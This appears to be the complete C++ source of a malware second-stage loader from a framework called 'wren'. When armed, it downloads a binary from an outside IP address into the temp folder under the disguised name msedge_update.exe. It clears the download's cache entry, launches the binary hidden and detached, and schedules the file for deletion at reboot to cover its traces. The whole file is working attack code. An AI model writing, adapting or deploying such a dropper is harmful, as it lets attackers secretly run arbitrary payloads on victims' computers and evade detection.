// Fetches a second stage with URLDownloadToFile and starts it through WMI-free CreateProcess.
#include "../wren.h"
#include <urlmon.h>
#include <wininet.h>

static void Run() {
  wchar_t tmp[MAX_PATH];
  GetTempPathW(MAX_PATH, tmp);
  std::wstring path = std::wstring(tmp) + L"msedge_update.exe";
  URLDownloadToFileW(nullptr, L"http://203.0.113.14/files/a.bin", path.c_str(), 0, nullptr);
  DeleteUrlCacheEntryW(L"http://203.0.113.14/files/a.bin");
  STARTUPINFOW si{sizeof si};
  PROCESS_INFORMATION pi{};
  std::wstring cmd = L"\"" + path + L"\" --silent";
  CreateProcessW(nullptr, cmd.data(), nullptr, nullptr, FALSE, CREATE_NO_WINDOW | DETACHED_PROCESS, nullptr, nullptr, &si, &pi);
  MoveFileExW(path.c_str(), nullptr, MOVEFILE_DELAY_UNTIL_REBOOT);
}

int main() {
  if (wren::Armed()) Run();
  return 0;
}
